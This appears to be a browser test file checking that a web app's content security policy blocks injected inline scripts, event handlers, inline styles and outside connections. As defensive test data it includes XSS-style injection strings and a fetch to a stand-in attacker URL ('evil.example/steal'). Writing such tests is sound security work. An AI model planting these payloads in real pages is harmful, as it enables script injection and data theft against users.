// The page's own content policy, exercised as shipped: the built bundle served from loopback.
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { type OpenedPage, openPage, usePageFixture } from "../kit/page.ts";

const fixture = usePageFixture();
let opened: OpenedPage;

beforeAll(async () => {
  opened = await openPage(fixture.browser, fixture.server);
});
afterAll(() => opened?.close());

describe("content policy", () => {
  it("loads its own script and style sheet without a violation", async () => {
    const { page, bridge } = opened;
    expect(await page.title()).toBe("Quillarc");
    expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).toBe("rgb(11, 11, 23)");
    expect(await bridge.violations()).toEqual([]);
    expect(opened.errors).toEqual([]);
  });

  it("refuses inline scripts, inline handlers, inline styles and outside connections", async () => {
    const { page, bridge } = opened;
    const outcome = await page.evaluate(async () => {
      const host = document.createElement("div");
      document.body.append(host);
      host.innerHTML = '<img src="x.png" onerror="window.__pwned=1"><p style="color: red">x</p>';
      const script = document.createElement("script");
      script.textContent = "window.__pwned = 2";
      document.body.append(script);
      let fetched = "no";
      try {
        await fetch("https://evil.example/steal");
        fetched = "yes";
      } catch {
        fetched = "refused";
      }
      await new Promise((r) => setTimeout(r, 200));
      const color = getComputedStyle(host.querySelector("p")!).color;
      host.remove();
      return { pwned: window.__pwned ?? null, fetched, color };
    });
    expect(outcome.pwned).toBeNull();
    expect(outcome.fetched).toBe("refused");
    expect(outcome.color).not.toBe("rgb(255, 0, 0)");
    const directives = (await bridge.violations()).map((v) => v.directive);
    expect(directives).toEqual(expect.arrayContaining(["script-src-attr", "script-src-elem", "style-src-attr"]));
    expect(directives.some((d) => d.startsWith("connect-src"))).toBe(true);
  });

  it("admits images from its own files and the coin-image hosts only", async () => {
    const { page } = opened;
    const policy = await page.evaluate(
      () => document.querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute("content") ?? "",
    );
    const directives = new Map(
      policy.split(";").map((part) => {
        const [name = "", ...values] = part.trim().split(/\s+/);
        return [name, values] as const;
      }),
    );
    expect(directives.get("default-src")).toEqual(["'none'"]);
    expect(directives.get("script-src")).toEqual(["'self'"]);
    expect(directives.get("style-src")).toEqual(["'self'"]);
    expect(directives.get("media-src")).toEqual(["'self'"]);
    expect(directives.get("object-src")).toEqual(["'none'"]);
    expect(directives.get("base-uri")).toEqual(["'none'"]);
    expect(directives.get("form-action")).toEqual(["'none'"]);
    const images = directives.get("img-src") ?? [];
    expect(images[0]).toBe("'self'");
    expect(images.slice(1)).toHaveLength(5);
    for (const host of images.slice(1)) expect(host).toMatch(/^https:\/\/[a-z0-9.-]+$/);
  });
});
